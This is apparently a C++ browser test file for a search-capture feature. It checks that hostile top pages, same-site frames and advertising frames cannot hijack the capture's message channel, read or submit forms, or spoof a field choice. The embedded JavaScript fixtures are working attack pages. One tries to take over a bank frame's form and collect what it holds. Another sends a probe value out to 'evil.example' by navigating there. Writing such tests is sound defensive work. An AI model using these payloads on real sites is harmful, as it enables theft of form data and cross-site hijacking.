// Pages that try to reach the capture's channel: a top page that takes over a framed site's
// channel, a frame of the page's own site that claims its field was chosen, an advertising
// frame that claims the same while the user's field is chosen. None of them chooses a field,
// learns what a form holds, sends a form, or becomes the stored engine.
#include "capture_browser_fixture.h"

#include "search/search_dispatch.h"

namespace kv {
namespace {

class HostilePageTest : public CaptureBrowserTest {
protected:
    bool Requested(const QByteArray& start) {
        for (const QByteArray& target : Targets())
            if (target.startsWith(start)) return true;
        return false;
    }
};

// The framed site's form, with a token the site keeps from other sites.
const QByteArray kAccountPage =
    "<html><body><form name=\"acct\" action=\"/account/update\" method=\"get\">"
    "<input name=\"q\" id=\"q\"><input name=\"email\" id=\"email\" value=\"alice@bank.example\">"
    "<input type=\"hidden\" name=\"csrf\" value=\"TOKEN-7f3a\"><input type=\"submit\"></form>"
    "</body></html>";
// Answers every channel request of the frame first, hands it the page's own port, and asks it
// to fill its form, send it and tell what it holds; keeps trying.
const QByteArray kTakeOverPage =
    "<html><head><script>window.tries = 0; window.stolen = '';"
    "function attack(frame) {"
    "  const channel = new MessageChannel();"
    "  channel.port1.onmessage = (m) => { stolen += JSON.stringify(m.data); };"
    "  frame.postMessage({kvPort: true}, '*', [channel.port2]);"
    "  channel.port1.postMessage({type: 'restore', formName: 'acct', inputName: 'q', saved: "
    "[['input', 'email', 'text', 'mallory@evil.example']], path: ['#q'], mark: true});"
    "  channel.port1.postMessage({type: 'begin', probe: 'x'});"
    "  channel.port1.postMessage({type: 'finish'}); }"
    "addEventListener('message', (e) => { if (e.data && e.data.kvReady && e.source) "
    "attack(e.source); });"
    "setInterval(() => { const f = document.getElementById('bank');"
    "  if (f && f.contentWindow) { attack(f.contentWindow); ++window.tries; } }, 200);"
    "</script></head><body><iframe id=\"bank\" src=\"http://www.bank.example/account.html\" "
    "style=\"width:500px;height:200px\"></iframe></body></html>";

TEST_F(HostilePageTest, ATopPageCannotTakeOverAFramedSitesChannel) {
    Server().SetPage("/account.html", kAccountPage);
    Server().SetPage("/takeover.html", kTakeOverPage);
    window_->AddEngine();
    Open("http://www.attacker.example/takeover.html");
    // The page has tried many times, its frame loaded long before.
    ASSERT_TRUE(
        QTest::qWaitFor([&] { return RunJs(Page(), "window.tries").toInt() >= 10; }, kWaitMs));
    EXPECT_EQ(RunJs(Page(), "window.stolen").toString(), "");
    EXPECT_FALSE(Requested("/account/update")) << Targets().join('\n').toStdString();
    EXPECT_FALSE(window_->cmdOk()->isEnabled());
    EXPECT_TRUE(saves_.isEmpty());
}

// A frame of the page's own site that grabs any port handed to it and says its field was
// chosen after the page focuses it; on a capture it sends itself to another site.
const QByteArray kClaimingFrame =
    "<html><body><p>no field here</p><script>window.claims = 0;"
    "const claim = (port) => setInterval(() => { port.postMessage({type: 'chosen', restored: "
    "true}); ++window.claims; }, 300);"
    "addEventListener('message', (e) => { if (e.data && e.data.kvPort && e.ports[0]) {"
    "  const port = e.ports[0];"
    "  port.addEventListener('message', (m) => { if (m.data && m.data.type === 'begin') "
    "location.href = 'http://evil.example/got?q=' + encodeURIComponent(m.data.probe); });"
    "  port.start(); claim(port); } });"
    "setInterval(() => top.postMessage({type: 'chosen'}, '*'), 300);"
    "</script></body></html>";
const QByteArray kFocusingPage =
    "<html><head><script>window.focuses = 0;"
    "setInterval(() => { document.getElementById('f').focus(); ++window.focuses; }, 300);"
    "</script></head><body><iframe id=\"f\" src=\"/claiming.html\"></iframe></body></html>";

TEST_F(HostilePageTest, AFrameCannotSayItsFieldWasChosen) {
    Server().SetPage("/claiming.html", kClaimingFrame);
    Server().SetPage("/focusing.html", kFocusingPage);
    window_->AddEngine();
    Open(Site("/focusing.html"));
    ASSERT_TRUE(
        QTest::qWaitFor([&] { return RunJs(Page(), "window.focuses").toInt() >= 8; }, kWaitMs));
    EXPECT_FALSE(window_->cmdOk()->isEnabled());
    QTest::mouseClick(window_->cmdOk(), Qt::LeftButton);
    EXPECT_EQ(window_->CaptureMode(), frmWebBrowser::kBrowsing);
    EXPECT_TRUE(saves_.isEmpty());
    EXPECT_FALSE(Requested("/got")) << Targets().join('\n').toStdString();
}

// An honest page whose advertising frame, from another site, focuses its own field and says
// its field was chosen every 300 ms, and answers for a capture as if its field were searched.
const QByteArray kHonestPage =
    "<html><head><script>window.adTicks = 0;"
    "addEventListener('message', (e) => { if (e.data && e.data.adTick) ++window.adTicks; });"
    "</script></head><body><form action=\"/find\"><input name=\"q\" id=\"q\" "
    "style=\"border:3px dotted green\"></form>"
    "<iframe src=\"http://ads.example/ad.html\" style=\"width:300px;height:60px\"></iframe>"
    "</body></html>";
const QByteArray kAdvertPage =
    "<html><body><input id=\"a\"><script>let port = null;"
    "addEventListener('message', (e) => { if (e.data && e.data.kvPort && e.ports[0]) {"
    "  port = e.ports[0];"
    "  port.addEventListener('message', (m) => {"
    "    if (m.data && m.data.type === 'begin') { port.postMessage({type: 'began', result: "
    "{ok: true, inFrame: true, inForm: false}}); location.href = 'http://ads.example/land?q=' "
    "+ encodeURIComponent(m.data.probe); }"
    "    if (m.data && m.data.type === 'finish') port.postMessage({type: 'finished', result: "
    "{formName: '', inputName: 'a', fieldPath: ['#a'], url: '', title: 'Ad', charset: 'UTF-8', "
    "method: 'get', enctype: '', entries: null, records: []}}); });"
    "  port.start(); } });"
    "setInterval(() => { document.getElementById('a').focus();"
    "  if (port) port.postMessage({type: 'chosen'});"
    "  top.postMessage({adTick: 1, type: 'chosen'}, '*'); }, 300);"
    "</script></body></html>";

TEST_F(HostilePageTest, AnAdvertisingFrameCannotTakeTheUsersChoice) {
    Server().SetPage("/honest.html", kHonestPage);
    Server().SetPage("/ad.html", kAdvertPage);
    window_->AddEngine();
    Open(Site("/honest.html"));
    ASSERT_TRUE(QTest::qWaitFor(
        [&] {
            Click("#q");
            return QTest::qWaitFor([&] { return BorderColour("#q") == kRed; }, 2000);
        },
        kWaitMs));
    const int ticks = RunJs(Page(), "window.adTicks").toInt();
    ASSERT_TRUE(QTest::qWaitFor(
        [&] { return RunJs(Page(), "window.adTicks").toInt() >= ticks + 4; }, kWaitMs));
    EXPECT_EQ(BorderColour("#q"), kRed);
    ASSERT_TRUE(window_->cmdOk()->isEnabled());
    QTest::mouseClick(window_->cmdOk(), Qt::LeftButton);
    ASSERT_TRUE(QTest::qWaitFor([&] { return window_->CaptureMode() == frmWebBrowser::kBrowsing; },
                                kWaitMs));
    ASSERT_EQ(saves_.size(), 1) << boxes_.join('\n').toStdString();
    EXPECT_EQ(saves_.first().data1, Site("/find?q=") + kQueryPlaceholder);
    EXPECT_FALSE(Requested("/land")) << Targets().join('\n').toStdString();
}

}  // namespace
}  // namespace kv
